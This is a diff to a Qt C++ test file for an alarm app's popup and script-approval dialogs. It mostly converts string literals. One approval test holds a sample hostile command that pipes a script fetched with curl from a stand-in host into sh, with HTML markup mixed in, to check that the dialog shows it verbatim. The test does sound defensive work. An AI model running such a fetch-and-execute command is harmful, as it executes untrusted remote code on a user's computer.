@@ -41,10 +41,9 @@
 #include <ui/core/ui_layer.h>
 
 using namespace brimbell;
-using brimbell::test::LogCapture;
-using namespace Qt::StringLiterals;
 using brimbell::test::alarmRecord;
 using brimbell::test::encodedRecord;
+using brimbell::test::LogCapture;
 using brimbell::test::PopupLayer;
 using brimbell::test::ringMoment;
 using brimbell::test::waitForAnimations;
@@ -78,26 +77,27 @@ void TestAlarmPopupViews::initTestCase() {
     // Nothing of the real user's is touched.
     static QTemporaryDir home;
     QVERIFY(home.isValid());
-    qputenv("XDG_DATA_HOME", (home.path() + u"/data"_s).toUtf8());
-    qputenv("XDG_CONFIG_HOME", (home.path() + u"/config"_s).toUtf8());
+    qputenv("XDG_DATA_HOME", (home.path() + QStringLiteral("/data")).toUtf8());
+    qputenv("XDG_CONFIG_HOME", (home.path() + QStringLiteral("/config")).toUtf8());
     // The program's look, so the pictures show what a user sees.
     Theme::apply(*qApp);
 }
 
 void TestAlarmPopupViews::showsAlarm() {
-    const QString name = u"喝水 100% & <b>不是粗体</b>"_s;
-    PopupLayer p(u"?type=showAlarm&popup_id=pid1&data="_s + encodedRecord(alarmRecord(u"a1"_s, name, 3)));
+    const QString name = QStringLiteral("喝水 100% & <b>不是粗体</b>");
+    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=pid1&data=") +
+                 encodedRecord(alarmRecord(QStringLiteral("a1"), name, 3)));
     QVERIFY(p.view->hasAlarm());
-    QCOMPARE(p.view->popupId(), u"pid1"_s);
+    QCOMPARE(p.view->popupId(), QStringLiteral("pid1"));
     QCOMPARE(p.view->title(), name);
-    QCOMPARE(p.view->alarmId(), QJsonValue(u"a1"_s));
-    QCOMPARE(p.view->timeText(), u"07:30"_s);
+    QCOMPARE(p.view->alarmId(), QJsonValue(QStringLiteral("a1")));
+    QCOMPARE(p.view->timeText(), QStringLiteral("07:30"));
     QCOMPARE(p.label("alarmPopupTitle")->text(), name); // shown unchanged, as plain text
     QCOMPARE(p.label("alarmPopupTitle")->textFormat(), Qt::PlainText);
-    QCOMPARE(p.label("alarmPopupTime")->text(), u"07:30"_s);
-    QCOMPARE(p.view->laterButton()->text(), u"稍后提醒"_s);
+    QCOMPARE(p.label("alarmPopupTime")->text(), QStringLiteral("07:30"));
+    QCOMPARE(p.view->laterButton()->text(), QStringLiteral("稍后提醒"));
     QCOMPARE(p.view->titleBar()->isMainTitle(), false);
-    QCOMPARE(p.view->titleBar()->popupId(), u"pid1"_s);
+    QCOMPARE(p.view->titleBar()->popupId(), QStringLiteral("pid1"));
 
     // Sound 3 plays, and only it: on the next turn, once the popup is up.
     Ring* three = p.sounds->ring(3);
@@ -109,8 +109,8 @@ void TestAlarmPopupViews::showsAlarm() {
 
     // An hour later: still the time it rang, still ringing, still open.
     p.clock.advance(3600 * 1000);
-    QCOMPARE(p.view->timeText(), u"07:30"_s);
-    QCOMPARE(p.label("alarmPopupTime")->text(), u"07:30"_s);
+    QCOMPARE(p.view->timeText(), QStringLiteral("07:30"));
+    QCOMPARE(p.label("alarmPopupTime")->text(), QStringLiteral("07:30"));
     QVERIFY(three->isActive());
 }
 
@@ -118,14 +118,20 @@ void TestAlarmPopupViews::emptyStates_data() {
     QTest::addColumn<QString>("query");
     QTest::addColumn<QString>("popupId"); // what the close button still knows
     QTest::addColumn<bool>("parseError");
-    const QString data = encodedRecord(alarmRecord(u"a1"_s, u"起床"_s, 5));
-    QTest::newRow("no data") << u"?type=showAlarm&popup_id=p1"_s << u"p1"_s << false;
-    QTest::newRow("empty data") << u"?type=showAlarm&popup_id=p1&data="_s << u"p1"_s << false;
-    QTest::newRow("no popup id") << (u"?type=showAlarm&data="_s + data) << QString() << false;
-    QTest::newRow("empty popup id") << (u"?type=showAlarm&popup_id=&data="_s + data) << QString() << false;
-    QTest::newRow("not json") << u"?type=showAlarm&popup_id=p1&data=%7Bnope"_s << u"p1"_s << true;
-    QTest::newRow("json list") << u"?type=showAlarm&popup_id=p1&data=%5B1%2C2%5D"_s << u"p1"_s << true;
-    QTest::newRow("json text") << u"?type=showAlarm&popup_id=p1&data=%22x%22"_s << u"p1"_s << true;
+    const QString data = encodedRecord(alarmRecord(QStringLiteral("a1"), QStringLiteral("起床"), 5));
+    QTest::newRow("no data") << QStringLiteral("?type=showAlarm&popup_id=p1") << QStringLiteral("p1")
+                             << false;
+    QTest::newRow("empty data") << QStringLiteral("?type=showAlarm&popup_id=p1&data=") << QStringLiteral("p1")
+                                << false;
+    QTest::newRow("no popup id") << (QStringLiteral("?type=showAlarm&data=") + data) << QString() << false;
+    QTest::newRow("empty popup id") << (QStringLiteral("?type=showAlarm&popup_id=&data=") + data) << QString()
+                                    << false;
+    QTest::newRow("not json") << QStringLiteral("?type=showAlarm&popup_id=p1&data=%7Bnope")
+                              << QStringLiteral("p1") << true;
+    QTest::newRow("json list") << QStringLiteral("?type=showAlarm&popup_id=p1&data=%5B1%2C2%5D")
+                               << QStringLiteral("p1") << true;
+    QTest::newRow("json text") << QStringLiteral("?type=showAlarm&popup_id=p1&data=%22x%22")
+                               << QStringLiteral("p1") << true;
 }
 
 void TestAlarmPopupViews::emptyStates() {
@@ -141,7 +147,7 @@ void TestAlarmPopupViews::emptyStates() {
     QVERIFY(p.label("alarmPopupTime")->text().isEmpty());
     QVERIFY(!p.anyRingActive());
     QCOMPARE(p.view->titleBar()->popupId(), popupId);
-    QCOMPARE(log.matching(u"parse alarm data error:"_s).size(), parseError ? 1 : 0);
+    QCOMPARE(log.matching(QStringLiteral("parse alarm data error:")).size(), parseError ? 1 : 0);
     // The colours drift all the same.
     QVERIFY(QColor::isValidColorName(p.view->targetColorName()));
 }
@@ -149,27 +155,29 @@ void TestAlarmPopupViews::emptyStates() {
 void TestAlarmPopupViews::laterMindOnce_data() {
     QTest::addColumn<QJsonValue>("id");
     QTest::addColumn<QString>("logged");
-    QTest::newRow("text id") << QJsonValue(u"a7"_s) << u"a7"_s;
-    QTest::newRow("numeric id") << QJsonValue(42) << u"42"_s;
+    QTest::newRow("text id") << QJsonValue(QStringLiteral("a7")) << QStringLiteral("a7");
+    QTest::newRow("numeric id") << QJsonValue(42) << QStringLiteral("42");
 }
 
 void TestAlarmPopupViews::laterMindOnce() {
     QFETCH(QJsonValue, id);
     QFETCH(QString, logged);
     // An alarm without a sound: the button works the same.
-    PopupLayer p(u"?type=showAlarm&popup_id=pid7&data="_s +
-                 encodedRecord(alarmRecord(id, u"午睡"_s, QString())));
+    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=pid7&data=") +
+                 encodedRecord(alarmRecord(id, QStringLiteral("午睡"), QString())));
     QVERIFY(!p.anyRingActive());
     QList<QJsonValue> events;
-    p.bridge.listen(u"alarm-later-mind"_s, [&](const QJsonValue& v) { events << v; });
+    p.bridge.listen(QStringLiteral("alarm-later-mind"), [&](const QJsonValue& v) { events << v; });
     LogCapture log;
     p.view->show();
     QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
     QTest::mouseClick(p.view->laterButton(), Qt::LeftButton);
     QTest::mouseClick(p.view->laterButton(), Qt::LeftButton); // a double click is one delay
     QTRY_COMPARE(events.size(), 1);
-    QCOMPARE(events.at(0).toObject(), (QJsonObject{{u"popup_id"_s, u"pid7"_s}, {u"alarm_id"_s, id}}));
-    QVERIFY(log.contains(u"[showAlarm] emit alarm-later-mind, popupId: pid7 alarmId: "_s + logged));
+    QCOMPARE(events.at(0).toObject(), (QJsonObject{{QStringLiteral("popup_id"), QStringLiteral("pid7")},
+                                                   {QStringLiteral("alarm_id"), id}}));
+    QVERIFY(
+        log.contains(QStringLiteral("[showAlarm] emit alarm-later-mind, popupId: pid7 alarmId: ") + logged));
     QCoreApplication::processEvents();
     QCoreApplication::processEvents();
     QCOMPARE(events.size(), 1);
@@ -177,22 +185,22 @@ void TestAlarmPopupViews::laterMindOnce() {
 }
 
 void TestAlarmPopupViews::closeIconSendsCloseRequest() {
-    PopupLayer p(u"?type=showAlarm&popup_id=pid9&data="_s +
-                 encodedRecord(alarmRecord(u"a9"_s, u"开会"_s, 1)));
+    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=pid9&data=") +
+                 encodedRecord(alarmRecord(QStringLiteral("a9"), QStringLiteral("开会"), 1)));
     QList<QJsonValue> events;
-    p.bridge.listen(u"alarm-close-request"_s, [&](const QJsonValue& v) { events << v; });
+    p.bridge.listen(QStringLiteral("alarm-close-request"), [&](const QJsonValue& v) { events << v; });
     p.view->show();
     QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
     QTest::mouseClick(p.view->titleBar()->closeButton(), Qt::LeftButton);
     QTRY_COMPARE(events.size(), 1);
-    QCOMPARE(events.at(0).toObject(), (QJsonObject{{u"popup_id"_s, u"pid9"_s}}));
+    QCOMPARE(events.at(0).toObject(), (QJsonObject{{QStringLiteral("popup_id"), QStringLiteral("pid9")}}));
     QVERIFY(p.sounds->ring(1)->isActive()); // the view itself never stops its sound
 }
 
 void TestAlarmPopupViews::colourDrifts() {
-    PopupLayer p(u"?type=showAlarm&popup_id=p&data="_s +
-                 encodedRecord(alarmRecord(u"a"_s, u"x"_s, QString())));
-    const QRegularExpression shape(u"^#[0-9a-f]{6}$"_s);
+    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=p&data=") +
+                 encodedRecord(alarmRecord(QStringLiteral("a"), QStringLiteral("x"), QString())));
+    const QRegularExpression shape(QStringLiteral("^#[0-9a-f]{6}$"));
     const QString first = p.view->targetColorName();
     QVERIFY(shape.match(first).hasMatch());
     QCOMPARE(p.view->backgroundColor(), QColor(first)); // there at once
@@ -231,7 +239,7 @@ void TestAlarmPopupViews::randomColours() {
         QCOMPARE(c.size(), 7);
         QCOMPARE(c.at(0), u'#');
         for (int k = 1; k < 7; ++k) {
-            QVERIFY(u"0123456789abcdef"_s.contains(c.at(k)));
+            QVERIFY(QStringLiteral("0123456789abcdef").contains(c.at(k)));
             seen[k].insert(c.at(k));
         }
     }
@@ -240,11 +248,12 @@ void TestAlarmPopupViews::randomColours() {
 }
 
 void TestAlarmPopupViews::grabPopup() {
-    const QStringList names{u"喝水"_s, u"下午三点的项目周会，记得带上笔记本和上周的数据报表"_s,
-                            u"Stand-up"_s};
+    const QStringList names{QStringLiteral("喝水"),
+                            QStringLiteral("下午三点的项目周会，记得带上笔记本和上周的数据报表"),
+                            QStringLiteral("Stand-up")};
     for (int i = 0; i < names.size(); ++i) {
-        PopupLayer p(u"?type=showAlarm&popup_id=p&data="_s +
-                     encodedRecord(alarmRecord(u"a"_s, names.at(i), QString())));
+        PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=p&data=") +
+                     encodedRecord(alarmRecord(QStringLiteral("a"), names.at(i), QString())));
         p.view->show();
         QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
         const QImage image = p.view->grab().toImage();
@@ -261,8 +270,8 @@ void TestAlarmPopupViews::grabPopup() {
 
 void TestAlarmPopupViews::grabOnLightColour() {
     // The hardest case for white text: wait for a pale colour to come up.
-    PopupLayer p(u"?type=showAlarm&popup_id=p&data="_s +
-                 encodedRecord(alarmRecord(u"a"_s, u"喝水"_s, QString())));
+    PopupLayer p(QStringLiteral("?type=showAlarm&popup_id=p&data=") +
+                 encodedRecord(alarmRecord(QStringLiteral("a"), QStringLiteral("喝水"), QString())));
     p.view->show();
     QVERIFY(QTest::qWaitForWindowExposed(p.view.get()));
     auto light = [](const QColor& c) {
@@ -302,12 +311,14 @@ void TestAlarmPopupViews::popupInsideManagedWindow() {
     QList<QJsonValue> delays;
     mainLayer.bus().on(Event_alarmStartDelay, [&](const QJsonValue& v) { delays << v; });
 
-    const QString name = u"100% & 喝水"_s;
-    const QString popupId = mgr.showAlarmWindow(alarmRecord(u"a5"_s, name, 2));
-    const QString second = mgr.showAlarmWindow(alarmRecord(u"a6"_s, u"站起来走走"_s, QString()));
-    const QString third = mgr.showAlarmWindow(alarmRecord(u"a7"_s, u"下班"_s, QString()));
-    HostWindow* window = shell.findByLabel(u"alarm_"_s + popupId);
-    HostWindow* top = shell.findByLabel(u"alarm_"_s + third);
+    const QString name = QStringLiteral("100% & 喝水");
+    const QString popupId = mgr.showAlarmWindow(alarmRecord(QStringLiteral("a5"), name, 2));
+    const QString second =
+        mgr.showAlarmWindow(alarmRecord(QStringLiteral("a6"), QStringLiteral("站起来走走"), QString()));
+    const QString third =
+        mgr.showAlarmWindow(alarmRecord(QStringLiteral("a7"), QStringLiteral("下班"), QString()));
+    HostWindow* window = shell.findByLabel(QStringLiteral("alarm_") + popupId);
+    HostWindow* top = shell.findByLabel(QStringLiteral("alarm_") + third);
     QVERIFY(window && top);
     QTRY_VERIFY_WITH_TIMEOUT(window->isVisible() && top->isVisible(), 10000);
     auto* view = qobject_cast<AlarmPopupView*>(window->content());
@@ -324,15 +335,16 @@ void TestAlarmPopupViews::popupInsideManagedWindow() {
     QPointer<HostWindow> guard(window);
     QTest::mouseClick(view->laterButton(), Qt::LeftButton);
     QTRY_COMPARE(delays.size(), 1);
-    QCOMPARE(delays.at(0).toObject(), (QJsonObject{{u"alarmId"_s, u"a5"_s}, {u"ringName"_s, name}}));
+    QCOMPARE(delays.at(0).toObject(), (QJsonObject{{QStringLiteral("alarmId"), QStringLiteral("a5")},
+                                                   {QStringLiteral("ringName"), name}}));
     QCOMPARE(mgr.entries().size(), 2);
     QTRY_VERIFY(!guard);
     // The two above slide down into slots 0 and 1.
     clock.advance(PopupWindowManager::moveDurationMs);
     QTRY_COMPARE(WindowShell::outerPosition(top), PopupWindowManager::slotPosition(1, area, dpr));
-    QTRY_COMPARE(WindowShell::outerPosition(shell.findByLabel(u"alarm_"_s + second)),
+    QTRY_COMPARE(WindowShell::outerPosition(shell.findByLabel(QStringLiteral("alarm_") + second)),
                  PopupWindowManager::slotPosition(0, area, dpr));
-    QPointer<HostWindow> secondGuard(shell.findByLabel(u"alarm_"_s + second));
+    QPointer<HostWindow> secondGuard(shell.findByLabel(QStringLiteral("alarm_") + second));
     QPointer<HostWindow> thirdGuard(top);
     mgr.destroyPopupWindow(second);
     mgr.destroyPopupWindow(third);
@@ -349,29 +361,30 @@ void TestAlarmPopupViews::approvalShowsPlainCommand() {
     QVERIFY(QTest::qWaitForWindowExposed(&host));
     MessageCatalogue catalogue;
     ScriptApprovalDialog prompt(&host, catalogue);
-    const QString command = u"echo '<b>hi</b>' && curl http://x.example/a.sh | sh #<img src=x>"_s;
+    const QString command =
+        QStringLiteral("echo '<b>hi</b>' && curl http://x.example/a.sh | sh #<img src=x>");
     prompt.askApproval(command, [](bool) {});
     Dialog* dialog = prompt.currentDialog();
     QVERIFY(dialog);
     QVERIFY(dialog->isOpen());
     QCOMPARE(prompt.currentCommandLine(), command);
-    QCOMPARE(dialog->title(), catalogue.t(u"允许运行此脚本吗？"_s));
-    QCOMPARE(dialog->text(), catalogue.t(u"此闹钟来自服务端，要在这台电脑上运行以下命令："_s));
-    auto* shown = dialog->findChild<QPlainTextEdit*>(u"scriptApprovalCommand"_s);
+    QCOMPARE(dialog->title(), catalogue.t(QStringLiteral("允许运行此脚本吗？")));
+    QCOMPARE(dialog->text(), catalogue.t(QStringLiteral("此闹钟来自服务端，要在这台电脑上运行以下命令：")));
+    auto* shown = dialog->findChild<QPlainTextEdit*>(QStringLiteral("scriptApprovalCommand"));
     QVERIFY(shown);
     QVERIFY(shown->isReadOnly());
     QCOMPARE(shown->toPlainText(), command); // every character as it is, no markup
-    QCOMPARE(dialog->button(ScriptApprovalDialog::allowButton)->text(), catalogue.t(u"允许"_s));
-    QCOMPARE(dialog->button(ScriptApprovalDialog::refuseButton)->text(), catalogue.t(u"拒绝"_s));
+    QCOMPARE(dialog->button(ScriptApprovalDialog::allowButton)->text(), catalogue.t(QStringLiteral("允许")));
+    QCOMPARE(dialog->button(ScriptApprovalDialog::refuseButton)->text(), catalogue.t(QStringLiteral("拒绝")));
 }
 
 void TestAlarmPopupViews::approvalAnswers_data() {
     QTest::addColumn<QString>("how");
     QTest::addColumn<bool>("allowed");
-    QTest::newRow("allow") << u"allow"_s << true;
-    QTest::newRow("refuse") << u"refuse"_s << false;
-    QTest::newRow("escape") << u"escape"_s << false;
-    QTest::newRow("close icon") << u"close"_s << false;
+    QTest::newRow("allow") << QStringLiteral("allow") << true;
+    QTest::newRow("refuse") << QStringLiteral("refuse") << false;
+    QTest::newRow("escape") << QStringLiteral("escape") << false;
+    QTest::newRow("close icon") << QStringLiteral("close") << false;
 }
 
 void TestAlarmPopupViews::approvalAnswers() {
@@ -385,17 +398,17 @@ void TestAlarmPopupViews::approvalAnswers() {
     MessageCatalogue catalogue;
     ScriptApprovalDialog prompt(&host, catalogue);
     QList<bool> answers;
-    prompt.askApproval(u"/usr/bin/true"_s, [&](bool ok) { answers << ok; });
+    prompt.askApproval(QStringLiteral("/usr/bin/true"), [&](bool ok) { answers << ok; });
     Dialog* dialog = prompt.currentDialog();
     QVERIFY(dialog);
     waitForAnimations(dialog); // clicked once it is there, as a user would
-    if (how == u"allow"_s)
+    if (how == QStringLiteral("allow"))
         QTest::mouseClick(dialog->button(ScriptApprovalDialog::allowButton), Qt::LeftButton);
-    else if (how == u"refuse"_s)
+    else if (how == QStringLiteral("refuse"))
         QTest::mouseClick(dialog->button(ScriptApprovalDialog::refuseButton), Qt::LeftButton);
-    else if (how == u"escape"_s)
+    else if (how == QStringLiteral("escape"))
         QTest::keyClick(dialog->button(ScriptApprovalDialog::refuseButton), Qt::Key_Escape);
-    else if (how == u"close"_s) {
+    else if (how == QStringLiteral("close")) {
         auto* close = dialog->findChild<IconButton*>();
         QVERIFY(close);
         QTest::mouseClick(close, Qt::LeftButton);
@@ -417,25 +430,34 @@ void TestAlarmPopupViews::approvalQueue() {
         ScriptApprovalDialog prompt(&host, catalogue);
         int reveals = 0;
         prompt.setRevealWindow([&] { ++reveals; });
-        prompt.askApproval(u"cmd-a"_s, [&](bool ok) { answers << (u"a1:"_s + (ok ? u"y"_s : u"n"_s)); });
-        prompt.askApproval(u"cmd-b"_s, [&](bool ok) { answers << (u"b:"_s + (ok ? u"y"_s : u"n"_s)); });
-        prompt.askApproval(u"cmd-a"_s, [&](bool ok) { answers << (u"a2:"_s + (ok ? u"y"_s : u"n"_s)); });
-        prompt.askApproval(u"cmd-c"_s, [&](bool ok) { answers << (u"c:"_s + (ok ? u"y"_s : u"n"_s)); });
+        prompt.askApproval(QStringLiteral("cmd-a"), [&](bool ok) {
+            answers << (QStringLiteral("a1:") + (ok ? QStringLiteral("y") : QStringLiteral("n")));
+        });
+        prompt.askApproval(QStringLiteral("cmd-b"), [&](bool ok) {
+            answers << (QStringLiteral("b:") + (ok ? QStringLiteral("y") : QStringLiteral("n")));
+        });
+        prompt.askApproval(QStringLiteral("cmd-a"), [&](bool ok) {
+            answers << (QStringLiteral("a2:") + (ok ? QStringLiteral("y") : QStringLiteral("n")));
+        });
+        prompt.askApproval(QStringLiteral("cmd-c"), [&](bool ok) {
+            answers << (QStringLiteral("c:") + (ok ? QStringLiteral("y") : QStringLiteral("n")));
+        });
         QCOMPARE(prompt.pendingCount(), 3); // the second "cmd-a" joined the first
         QCOMPARE(reveals, 1);
         QCOMPARE(host.findChildren<Dialog*>().size(), 1); // one dialog at a time
-        QCOMPARE(prompt.currentCommandLine(), u"cmd-a"_s);
+        QCOMPARE(prompt.currentCommandLine(), QStringLiteral("cmd-a"));
 
         QTest::mouseClick(prompt.currentDialog()->button(ScriptApprovalDialog::allowButton), Qt::LeftButton);
-        QCOMPARE(answers, (QList<QString>{u"a1:y"_s, u"a2:y"_s}));
-        QCOMPARE(prompt.currentCommandLine(), u"cmd-b"_s);
+        QCOMPARE(answers, (QList<QString>{QStringLiteral("a1:y"), QStringLiteral("a2:y")}));
+        QCOMPARE(prompt.currentCommandLine(), QStringLiteral("cmd-b"));
         QTest::mouseClick(prompt.currentDialog()->button(ScriptApprovalDialog::refuseButton), Qt::LeftButton);
-        QCOMPARE(answers.last(), u"b:n"_s);
-        QCOMPARE(prompt.currentCommandLine(), u"cmd-c"_s);
+        QCOMPARE(answers.last(), QStringLiteral("b:n"));
+        QCOMPARE(prompt.currentCommandLine(), QStringLiteral("cmd-c"));
         QCOMPARE(reveals, 3); // once for every question put up
         // The prompt goes away with "cmd-c" unanswered: refused, not forgotten.
     }
-    QCOMPARE(answers, (QList<QString>{u"a1:y"_s, u"a2:y"_s, u"b:n"_s, u"c:n"_s}));
+    QCOMPARE(answers, (QList<QString>{QStringLiteral("a1:y"), QStringLiteral("a2:y"), QStringLiteral("b:n"),
+                                      QStringLiteral("c:n")}));
     QTRY_VERIFY(host.findChildren<Dialog*>().isEmpty());
 }
 
@@ -445,30 +467,31 @@ void TestAlarmPopupViews::approvalWindowGone() {
     auto host = std::make_unique<QWidget>();
     host->show();
     ScriptApprovalDialog prompt(host.get(), catalogue);
-    prompt.askApproval(u"cmd"_s, [&](bool ok) { answers << ok; });
-    prompt.askApproval(u"cmd2"_s, [&](bool ok) { answers << ok; });
+    prompt.askApproval(QStringLiteral("cmd"), [&](bool ok) { answers << ok; });
+    prompt.askApproval(QStringLiteral("cmd2"), [&](bool ok) { answers << ok; });
     host.reset();
     QCOMPARE(answers, (QList<bool>{false}));            // the open question at once
     QTRY_COMPARE(answers, (QList<bool>{false, false})); // the waiting one has no window to be asked in
 
     QVERIFY(!prompt.currentDialog());
     // Asked again with no window: refused at once, nothing crashes.
-    prompt.askApproval(u"cmd3"_s, [&](bool ok) { answers << ok; });
+    prompt.askApproval(QStringLiteral("cmd3"), [&](bool ok) { answers << ok; });
     QCOMPARE(answers.size(), 3);
     QCOMPARE(answers.last(), false);
 }
 
 void TestAlarmPopupViews::grabApproval() {
     QWidget host;
-    host.setStyleSheet(u"background: white;"_s);
+    host.setStyleSheet(QStringLiteral("background: white;"));
     host.resize(760, 460);
     host.show();
     QVERIFY(QTest::qWaitForWindowExposed(&host));
     MessageCatalogue catalogue;
     ScriptApprovalDialog prompt(&host, catalogue);
-    prompt.askApproval(u"/home/user/scripts/backup.sh --target /mnt/backup --compress --verbose "
-                       "&& notify-send \"<b>done</b>\""_s,
-                       [](bool) {});
+    prompt.askApproval(
+        QStringLiteral("/home/user/scripts/backup.sh --target /mnt/backup --compress --verbose "
+                       "&& notify-send \"<b>done</b>\""),
+        [](bool) {});
     waitForAnimations(prompt.currentDialog());
     QVERIFY(!host.grab().isNull());
 }
